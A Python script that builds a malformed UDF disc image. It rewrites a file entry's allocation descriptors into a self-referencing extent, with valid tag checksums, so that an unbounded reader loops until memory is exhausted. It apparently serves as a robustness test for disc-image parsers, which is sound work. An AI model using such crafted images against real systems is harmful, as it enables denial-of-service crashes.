#!/usr/bin/env python3
"""Usage: udf_extent_loop.py ISO IMAGE_SIZE OUT

Writes OUT: ISO (as genisoimage -udf makes it) with the file entry of the file of IMAGE_SIZE
bytes changed so that its allocation descriptors continue in an extent that continues in itself,
for ever: a hostile disc that a reader without a budget follows until memory is gone."""
import struct
import sys

BLOCK = 2048
FILE_ENTRY, EXTENDED_FILE_ENTRY, ALLOCATION_EXTENT = 261, 266, 258
NEXT_EXTENT = 3  # an extent that holds more allocation descriptors


def with_checksum(block):
    """The descriptor tag's checksum: bytes 0-3 and 5-15, added up."""
    tag = bytearray(block[:16])
    tag[4] = sum(tag[0:4]) + sum(tag[5:16]) & 0xFF
    return bytes(tag) + block[16:]


def main():
    disc = bytearray(open(sys.argv[1], "rb").read())
    size = int(sys.argv[2])
    blocks = len(disc) // BLOCK
    entry = None
    for number in range(blocks):
        block = disc[number * BLOCK:(number + 1) * BLOCK]
        tag = struct.unpack_from("<H", block)[0]
        if tag in (FILE_ENTRY, EXTENDED_FILE_ENTRY) and struct.unpack_from("<Q", block, 56)[0] == size:
            entry = number
    if entry is None:
        sys.exit(f"no file entry of {size} bytes")
    partition = entry - struct.unpack_from("<I", disc, entry * BLOCK + 12)[0]
    spare = next(n for n in range(entry + 1, blocks)
                 if not any(disc[n * BLOCK:(n + 1) * BLOCK]))
    spare_in_partition = spare - partition

    block = bytearray(disc[entry * BLOCK:(entry + 1) * BLOCK])
    tag = struct.unpack_from("<H", block)[0]
    ea_length_at = 168 if tag == FILE_ENTRY else 208
    ea_length = struct.unpack_from("<I", block, ea_length_at)[0]
    ads_at = ea_length_at + 8 + ea_length
    short_ads = struct.unpack_from("<H", block, 34)[0] & 7 == 0
    ad_size = 8 if short_ads else 16

    def pointer_to_spare():
        if short_ads:
            return struct.pack("<II", NEXT_EXTENT << 30 | BLOCK, spare_in_partition)
        return struct.pack("<IIH6x", NEXT_EXTENT << 30 | BLOCK, spare_in_partition, 0)

    # The file's own descriptors give way to one that continues in the spare block...
    struct.pack_into("<I", block, ea_length_at + 4, ad_size)
    block[ads_at:ads_at + ad_size] = pointer_to_spare()
    disc[entry * BLOCK:(entry + 1) * BLOCK] = with_checksum(bytes(block))
    # ...which holds one descriptor that continues in itself.
    extent = bytearray(BLOCK)
    struct.pack_into("<HH", extent, 0, ALLOCATION_EXTENT, 3)
    struct.pack_into("<I", extent, 12, spare_in_partition)
    struct.pack_into("<II", extent, 16, 0, ad_size)
    extent[24:24 + ad_size] = pointer_to_spare()
    disc[spare * BLOCK:(spare + 1) * BLOCK] = with_checksum(bytes(extent))
    open(sys.argv[3], "wb").write(disc)


main()
